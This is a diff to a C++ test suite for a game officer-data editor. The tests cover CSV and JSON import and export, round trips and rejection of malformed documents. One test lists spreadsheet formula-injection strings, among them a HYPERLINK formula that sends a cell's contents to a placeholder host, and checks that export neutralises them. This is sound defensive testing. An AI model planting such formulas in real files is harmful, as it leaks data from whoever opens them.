@@ -37,6 +37,8 @@ const std::vector<int>& all()
     return numbers;
 }
 
+const ExportOptions kCsvWithRaw{.csvRaw = true};
+
 std::string problemsOf(const ImportResult& r)
 {
     std::string out;
@@ -85,6 +87,16 @@ QByteArray fieldBytes(ConstOfficerRecord rec, const Field& f)
 void setBytes(OfficerRecord rec, const Field& f, const QByteArray& bytes)
 {
     std::copy(bytes.begin(), bytes.end(), bytesOf(rec, f).begin());
+}
+
+// The records of the sample file.
+OfficerFile sampleImage()
+{
+    const QByteArray bytes = sample::buildSampleOfficerFile(test::shippedTables()).bytes();
+    OfficerFile file;
+    std::copy(bytes.begin() + qsizetype(kHeaderSize),
+              bytes.begin() + qsizetype(kHeaderSize + kImageSize), file.bytes().begin());
+    return file;
 }
 
 // A CSV document as cells, to edit by column the way a person would.
@@ -142,7 +154,8 @@ TEST_P(ExchangeRoundTrip, ThousandsOfRandomFilesComeBackByteForByte)
     for (int i = 0; i < kRandomFiles; ++i) {
         const OfficerFile source = test::randomOfficerImage(random);
         const OfficerFile other = test::randomOfficerImage(random);
-        const QByteArray doc = exportOfficers(source, all(), format, test::shippedTables());
+        const QByteArray doc =
+            exportOfficers(source, all(), format, test::shippedTables(), kCsvWithRaw);
 
         const ImportResult same = importOfficers(doc, source, test::shippedTables());
         ASSERT_TRUE(same.ok()) << "file " << i << ":\n" << problemsOf(same);
@@ -159,6 +172,18 @@ TEST_P(ExchangeRoundTrip, ThousandsOfRandomFilesComeBackByteForByte)
         ASSERT_EQ(moved.image, source)
             << "file " << i
             << " into another: " << firstDifference(source, moved.image).toStdString();
+
+        // The spreadsheet's CSV, without raw, names every field: back into its own file it
+        // changes no byte, formula guards and all.
+        if (format == OfficerFormat::Csv && i % 10 == 0) {
+            const ImportResult plain =
+                importOfficers(exportOfficers(source, all(), format, test::shippedTables()), source,
+                               test::shippedTables());
+            ASSERT_TRUE(plain.ok()) << "file " << i << " without raw:\n" << problemsOf(plain);
+            ASSERT_EQ(plain.image, source)
+                << "file " << i
+                << " without raw: " << firstDifference(source, plain.image).toStdString();
+        }
     }
     std::printf("[ figures  ] %s: %d random files of 150 officers out and back in, into the same "
                 "file and into another random file: every byte as the source, %.1f s\n",
@@ -180,9 +205,7 @@ protected:
     // The sample file, with the record under edit set to known values the edits all differ from.
     void SetUp() override
     {
-        const QByteArray bytes = sample::buildSampleOfficerFile(test::shippedTables()).bytes();
-        std::copy(bytes.begin() + qsizetype(kHeaderSize),
-                  bytes.begin() + qsizetype(kHeaderSize + kImageSize), file.bytes().begin());
+        file = sampleImage();
         const OfficerRecord rec = file.record(slotOfOfficer(kOfficer));
         writeU8(rec, commitMarker, 3);
         writeU8(rec, leadership, 70);
@@ -191,6 +214,7 @@ protected:
         writeU8(rec, sex, 0);
         writeU16(rec, portrait, 10);
         writeU16(rec, father, kNoOfficer);
+        writeU16(rec, spouse, 850);
         for (int e = 0; e < kRelationEntries; ++e) {
             writeU16(rec, relationEntry(likedOfficers, e), kNoOfficer);
         }
@@ -222,14 +246,22 @@ TEST_F(HandEdited, OneFieldChangedChangesThatFieldAloneAndCommitMarkerByTheRule)
          [](OfficerRecord r) { writeU8(r, skill, 63); }},
         {"skill none", skill, "skill", u"无"_s, u"特技"_s, u"无"_s,
          [](OfficerRecord r) { writeU8(r, skill, 255); }},
-        {"skill outside the list by number", skill, "skill", 150, u"特技"_s, u"150"_s,
-         [](OfficerRecord r) { writeU8(r, skill, 150); }},
+        {"skill by its number", skill, "skill", 63, u"特技"_s, u"63"_s,
+         [](OfficerRecord r) { writeU8(r, skill, 63); }},
+        {"number at an 8-bit field's maximum", leadership, "leadership", 255, u"统率"_s, u"255"_s,
+         [](OfficerRecord r) { writeU8(r, leadership, 255); }},
+        {"number at a 16-bit field's maximum", birthYear, "birthYear", 65535, u"出生年"_s,
+         u"65535"_s, [](OfficerRecord r) { writeU16(r, birthYear, 65535); }},
+        {"number with a sign and spaces around it", leadership, "leadership", 90, u"统率"_s,
+         u" +90 "_s, [](OfficerRecord r) { writeU8(r, leadership, 90); }},
         {"choice", sex, "sex", u"女"_s, u"性别"_s, u"女"_s,
          [](OfficerRecord r) { writeU8(r, sex, 1); }},
         {"portrait", portrait, "portrait", 1234, u"头像"_s, u"1234"_s,
          [](OfficerRecord r) { writeU16(r, portrait, 1234); }},
         {"officer reference", father, "father", 852, u"父亲"_s, u"852 随便写的名字"_s,
          [](OfficerRecord r) { writeU16(r, father, 852); }},
+        {"officer reference none, 无 in CSV", spouse, "spouse", QJsonValue::Null, u"配偶"_s,
+         u"无"_s, [](OfficerRecord r) { writeU16(r, spouse, kNoOfficer); }},
         {"list of officers", likedOfficers, "likedOfficers", QJsonArray{853, {}, {}, {}, {}},
          u"亲近武将1"_s, u"853"_s,
          [](OfficerRecord r) { writeU16(r, relationEntry(likedOfficers, 0), 853); }},
@@ -239,14 +271,19 @@ TEST_F(HandEdited, OneFieldChangedChangesThatFieldAloneAndCommitMarkerByTheRule)
          [](OfficerRecord r) { writeU8(r, debateSkills, 0x8F); }},
         {"family name", familyName, "familyName", u"赵"_s, u"姓"_s, u"赵"_s,
          [](OfficerRecord r) { setBytes(r, familyName, gameText(u"赵"_s, 4)); }},
+        // A spreadsheet's text marker: the cell's first apostrophe is not part of the name.
+        {"name that reads like a formula", givenName, "givenName", u"=1"_s, u"名"_s, u"'=1"_s,
+         [](OfficerRecord r) { setBytes(r, givenName, QByteArray("=1\0\0", 4)); }},
+        {"name that begins with an apostrophe", givenName, "givenName", u"'a"_s, u"名"_s, u"''a"_s,
+         [](OfficerRecord r) { setBytes(r, givenName, QByteArray("'a\0\0", 4)); }},
         {"biography with a line break", biography, "biography", u"第一行\n第二行"_s, u"列传"_s,
          u"第一行\r\n第二行"_s,
          [](OfficerRecord r) { setBytes(r, biography, gameText(u"第一行\r\n第二行"_s, 500)); }},
     };
     const QByteArray json =
         exportOfficers(file, std::vector{kOfficer}, OfficerFormat::Json, test::shippedTables());
-    const QByteArray csv =
-        exportOfficers(file, std::vector{kOfficer}, OfficerFormat::Csv, test::shippedTables());
+    const QByteArray csv = exportOfficers(file, std::vector{kOfficer}, OfficerFormat::Csv,
+                                          test::shippedTables(), kCsvWithRaw);
 
     for (const auto& c : cases) {
         // With raw the start is the document's record; without raw and without commitMarker
@@ -284,10 +321,10 @@ TEST_F(HandEdited, OneFieldChangedChangesThatFieldAloneAndCommitMarkerByTheRule)
                     CsvDocument d = CsvDocument::of(csv);
                     d.set(0, c.column, c.cell);
                     if (!keepRaw) {
-                        d.drop(u"raw"_s);
+                        d.drop(u"原始数据"_s);
                     }
                     if (!keepMarker) {
-                        d.drop(u"commitMarker"_s);
+                        d.drop(u"确认标记"_s);
                     }
                     doc = d.bytes();
                 }
@@ -330,28 +367,112 @@ TEST_F(HandEdited, AOneOfficerDocumentGoesWhereItIsToldAndRawBytesComeAlong)
     ASSERT_EQ(r.officers.size(), 1);
     EXPECT_EQ(r.officers[0].number, 900);
 
-    const QByteArray two =
-        exportOfficers(file, std::vector{850, 851}, OfficerFormat::Csv, test::shippedTables());
-    const ImportResult refused = importOfficers(two, file, test::shippedTables(), toSlot);
-    EXPECT_FALSE(refused.ok());
+    // More than one officer cannot go into one slot, however few more.
+    const struct
+    {
+        const char* tag;
+        QByteArray doc;
+        int officers;
+    } several[] = {
+        {"two as CSV",
+         exportOfficers(file, std::vector{850, 851}, OfficerFormat::Csv, test::shippedTables()), 2},
+        {"six as JSON",
+         exportOfficers(file, std::vector{850, 851, 852, 853, 854, 855}, OfficerFormat::Json,
+                        test::shippedTables()),
+         6},
+    };
+    for (const auto& c : several) {
+        SCOPED_TRACE(c.tag);
+        const ImportResult refused = importOfficers(c.doc, file, test::shippedTables(), toSlot);
+        ASSERT_EQ(refused.problems.size(), 1) << problemsOf(refused);
+        EXPECT_EQ(refused.problems[0].why,
+                  u"文件中有 %1 名武将，只有一名武将时才能导入到所选的位置"_s.arg(c.officers));
+    }
 }
 
-TEST(ExchangeCsv, HeaderHoldsTheFormsLabelsOnceEachFromNumberToRaw)
+TEST(ExchangeCsv, HeaderHoldsTheFormsLabelsOnceEachInChineseAndRawOnlyWhenAsked)
 {
     OfficerFile file;
-    const QByteArray bytes =
-        exportOfficers(file, std::vector{850}, OfficerFormat::Csv, test::shippedTables());
-    ASSERT_TRUE(bytes.startsWith("\xEF\xBB\xBF"));
-    EXPECT_TRUE(bytes.endsWith("\r\n"));
-    const CsvDocument d = CsvDocument::of(bytes);
-    EXPECT_EQ(d.header.front(), u"编号"_s);
-    EXPECT_EQ(d.header.back(), u"raw"_s);
-    EXPECT_EQ(QSet<QString>(d.header.begin(), d.header.end()).size(), d.header.size());
-    for (const char16_t* label : {u"姓", u"统率", u"统率成长类型", u"亲近武将5", u"舌战特技"}) {
-        EXPECT_TRUE(d.header.contains(QString::fromUtf16(label)))
-            << QString::fromUtf16(label).toStdString();
+    for (const bool withRaw : {false, true}) {
+        SCOPED_TRACE(withRaw ? "with raw" : "without raw");
+        const QByteArray bytes = exportOfficers(file, std::vector{850}, OfficerFormat::Csv,
+                                                test::shippedTables(), {.csvRaw = withRaw});
+        ASSERT_TRUE(bytes.startsWith("\xEF\xBB\xBF"));
+        EXPECT_TRUE(bytes.endsWith("\r\n"));
+        const CsvDocument d = CsvDocument::of(bytes);
+        EXPECT_EQ(d.header.front(), u"编号"_s);
+        EXPECT_EQ(d.header.back(), withRaw ? u"原始数据"_s : u"相性相同武将"_s);
+        EXPECT_EQ(QSet<QString>(d.header.begin(), d.header.end()).size(), d.header.size());
+        for (const char16_t* label :
+             {u"姓", u"统率", u"统率成长类型", u"亲近武将5", u"舌战特技", u"确认标记"}) {
+            EXPECT_TRUE(d.header.contains(QString::fromUtf16(label)))
+                << QString::fromUtf16(label).toStdString();
+        }
+        for (const QString& h : d.header) {
+            EXPECT_TRUE(std::any_of(h.begin(), h.end(), [](QChar c) { return c.unicode() > 0x7F; }))
+                << "a header of Latin letters only: " << h.toStdString();
+        }
+        EXPECT_EQ(d.header.size(), d.rows.front().size());
     }
-    EXPECT_EQ(d.header.size(), d.rows.front().size());
+}
+
+TEST(ExchangeCsv, OldHeadersOfFieldNamesAndARawColumnStillImport)
+{
+    // As the export wrote them before: "commitMarker" and a "raw" column, by their names.
+    const OfficerFile source = sampleImage();
+    CsvDocument d = CsvDocument::of(exportOfficers(source, std::vector{850}, OfficerFormat::Csv,
+                                                   test::shippedTables(), kCsvWithRaw));
+    d.header[d.column(u"确认标记"_s)] = u"commitMarker"_s;
+    d.header[d.column(u"原始数据"_s)] = u"raw"_s;
+    const ImportResult r = importOfficers(d.bytes(), OfficerFile(), test::shippedTables());
+    ASSERT_TRUE(r.ok()) << problemsOf(r);
+    EXPECT_EQ(r.image, [&] {
+        OfficerFile want;
+        const ConstOfficerRecord from = source.record(slotOfOfficer(850));
+        std::copy(from.begin(), from.end(), want.record(slotOfOfficer(850)).begin());
+        return want;
+    }()) << "raw brings the record whole";
+}
+
+TEST(ExchangeCsv, NoTextCellReadsAsAFormulaAndEachComesBackExactly)
+{
+    // Names and biographies as a hostile forum post could give them.
+    const QString texts[] = {u"=1+1"_s,
+                             u"+1"_s,
+                             u"-1"_s,
+                             u"@A1"_s,
+                             u"'x"_s,
+                             u"''"_s,
+                             u"=HYPERLINK(\"http://x/\"&A2,\"点\")"_s};
+    OfficerFile file;
+    std::vector<int> numbers;
+    for (std::size_t i = 0; i < std::size(texts); ++i) {
+        const int number = 850 + int(i);
+        numbers.push_back(number);
+        const OfficerRecord rec = file.record(slotOfOfficer(number));
+        setBytes(rec, familyName, gameText(u"秦"_s, 4));
+        setBytes(rec, givenName, gameText(texts[i].left(4), 4));
+        setBytes(rec, biography, gameText(texts[i], 500));
+    }
+    const QByteArray csv = exportOfficers(file, numbers, OfficerFormat::Csv, test::shippedTables());
+    const CsvDocument d = CsvDocument::of(csv);
+    for (int row = 0; row < int(numbers.size()); ++row) {
+        for (const QString& label : {u"名"_s, u"列传"_s}) {
+            const QString cell = d.rows[row][d.column(label)];
+            SCOPED_TRACE(cell.toStdString());
+            EXPECT_TRUE(cell.startsWith(u'\'')) << "a leading apostrophe keeps it text";
+        }
+    }
+    // Into a blank file, the names and biographies are what was exported, byte for byte.
+    const ImportResult r = importOfficers(csv, OfficerFile(), test::shippedTables());
+    ASSERT_TRUE(r.ok()) << problemsOf(r);
+    for (const int number : numbers) {
+        SCOPED_TRACE(number);
+        for (const Field& f : {givenName, biography}) {
+            EXPECT_EQ(fieldBytes(r.image.record(slotOfOfficer(number)), f),
+                      fieldBytes(file.record(slotOfOfficer(number)), f));
+        }
+    }
 }
 
 TEST_F(HandEdited, ASpreadsheetsSavedCopyReadsBackAndItsOneEditCounts)
@@ -422,6 +543,11 @@ TEST_F(HandEdited, EveryKindOfBadDocumentIsRefusedWholeWithItsPlace)
         root[QString::fromLatin1(key)] = v;
         return QJsonDocument(root).toJson();
     };
+    // The document's text with one piece replaced, for what QJsonDocument would not write.
+    const auto withText = [&](const char* from, const char* to) {
+        EXPECT_TRUE(json.contains(from)) << from;
+        return QByteArray(json).replace(from, to);
+    };
     const QByteArray csvHead = "\xEF\xBB\xBF编号,姓,统率,父亲\r\n";
 
     const struct
@@ -445,6 +571,28 @@ TEST_F(HandEdited, EveryKindOfBadDocumentIsRefusedWholeWithItsPlace)
         {"number too wide", withJson("leadership", 256), u"0 到 255", u"武将 851", u"统率"},
         {"number as text", withJson("leadership", u"九十"_s), u"须是整数", u"武将 851", u"统率"},
         {"number with a fraction", withJson("portrait", 1.5), u"须是整数", u"武将 851", u"头像"},
+        {"whole number with a fraction point",
+         withText("\"leadership\": 70", "\"leadership\": 70.0"), u"须是整数", u"武将 851", u"统率"},
+        {"number with an exponent", withText("\"leadership\": 70", "\"leadership\": 1e2"),
+         u"须是整数", u"武将 851", u"统率"},
+        {"key twice", withText("\"leadership\": 70", "\"leadership\": 10, \"leadership\": 200"),
+         u"不止一次", u"武将 851", u"统率"},
+        {"key twice, once spelt with an escape",
+         withText("\"leadership\": 70", "\"leadership\": 70, \"leader\\u0073hip\": 9"), u"不止一次",
+         u"武将 851", u"统率"},
+        {"number key twice", withText("\"number\": 851", "\"number\": 851, \"number\": 852"),
+         u"不止一次", u"第 1 个武将", u"number"},
+        {"root key twice", withText("\"version\": 1", "\"version\": 1, \"version\": 2"),
+         u"不止一次", u"", u"version"},
+        {"reference to no officer", withJson("father", 5000), u"不是武将编号", u"武将 851",
+         u"父亲"},
+        {"reference to an empty slot", withJson("father", 856), u"指向空的武将位置 856",
+         u"武将 851", u"父亲"},
+        {"choice outside its list by number", withJson("skill", 150), u"不在列表中", u"武将 851",
+         u"特技"},
+        // 850's spouse is 851 in the sample file.
+        {"emptying an officer others refer to", withJson("familyName", u""_s),
+         u"武将 850 的“配偶”仍指向这个位置", u"武将 851", u"姓"},
         {"unknown item", withJson("spearAptitude", u"Z"_s), u"不是列表中的一项", u"武将 851",
          u"枪兵"},
         {"officer reference too wide", withJson("father", 70000), u"65535", u"武将 851", u"父亲"},
@@ -460,6 +608,21 @@ TEST_F(HandEdited, EveryKindOfBadDocumentIsRefusedWholeWithItsPlace)
         {"CSV unknown column", "\xEF\xBB\xBF编号,姓,年龄\r\n851,赵,30\r\n", u"不是武将的字段",
          u"第 1 行", u"年龄"},
         {"CSV row of the wrong width", csvHead + "851,赵,90\r\n", u"表头有 4 格", u"第 2 行", u""},
+        {"CSV row one cell wider", csvHead + "851,赵,90,,\r\n", u"此行有 5 格，表头有 4 格",
+         u"第 2 行", u""},
+        {"CSV field named twice", "\xEF\xBB\xBF编号,统率,leadership\r\n851,90,90\r\n",
+         u"与前面的列是同一个字段", u"第 1 行", u"leadership"},
+        {"CSV hexadecimal after $", csvHead + "851,赵,$10,\r\n", u"须是整数", u"第 2 行", u"统率"},
+        {"CSV hexadecimal after x", csvHead + "851,赵,x10,\r\n", u"须是整数", u"第 2 行", u"统率"},
+        {"CSV hexadecimal after 0x", csvHead + "851,赵,0x10,\r\n", u"须是整数", u"第 2 行",
+         u"统率"},
+        {"CSV exponent", csvHead + "851,赵,1e2,\r\n", u"须是整数", u"第 2 行", u"统率"},
+        {"CSV fraction point", csvHead + "851,赵,10.0,\r\n", u"须是整数", u"第 2 行", u"统率"},
+        {"CSV space inside", csvHead + "851,赵,1 0,\r\n", u"须是整数", u"第 2 行", u"统率"},
+        {"CSV officer number in hexadecimal", csvHead + "0x353,赵,90,\r\n", u"850 到 999",
+         u"第 2 行", u"编号"},
+        {"CSV reference to no officer", csvHead + "851,赵,90,5000\r\n", u"不是武将编号", u"第 2 行",
+         u"父亲"},
         {"CSV quote never closes", csvHead + "851,\"赵,90,\r\n", u"引号没有闭合", u"第 2 行", u""},
         {"CSV without 编号", "\xEF\xBB\xBF姓,统率\r\n赵,90\r\n", u"缺少“编号”", u"第 1 行",
          u"编号"},
@@ -525,4 +688,31 @@ TEST(ExchangeFormat, DetectedByFirstCharacterOrByFileName)
     EXPECT_THROW(exportOfficers(OfficerFile(), std::vector{1000}, OfficerFormat::Json,
                                 test::shippedTables()),
                  std::invalid_argument);
+}
+
+TEST_F(HandEdited, BadHeaderCellsAndEveryBadCellOfTheOtherColumnsComeInOneList)
+{
+    const QByteArray doc = "\xEF\xBB\xBF编号,魅 力,统率,性别,leadership,姓\r\n"
+                           "850,1,300,男,1,赵\r\n"
+                           "851,1,90,不明,1,欧阳司马\r\n"_ba;
+    const ImportResult r = importOfficers(doc, file, test::shippedTables());
+    const struct
+    {
+        int row;
+        const char16_t* field;
+        const char16_t* why;
+    } expected[] = {
+        {1, u"魅 力", u"不是武将的字段"}, {1, u"leadership", u"与前面的列是同一个字段"},
+        {2, u"统率", u"0 到 255"},        {3, u"性别", u"不是列表中的一项"},
+        {3, u"姓", u"最多 4 个字节"},
+    };
+    ASSERT_EQ(r.problems.size(), std::size(expected)) << problemsOf(r);
+    for (std::size_t i = 0; i < std::size(expected); ++i) {
+        SCOPED_TRACE(i);
+        EXPECT_EQ(r.problems[qsizetype(i)].row, expected[i].row);
+        EXPECT_EQ(r.problems[qsizetype(i)].field, QString::fromUtf16(expected[i].field));
+        EXPECT_TRUE(r.problems[qsizetype(i)].why.contains(QString::fromUtf16(expected[i].why)))
+            << r.problems[qsizetype(i)].text().toStdString();
+    }
+    EXPECT_TRUE(r.officers.isEmpty());
 }
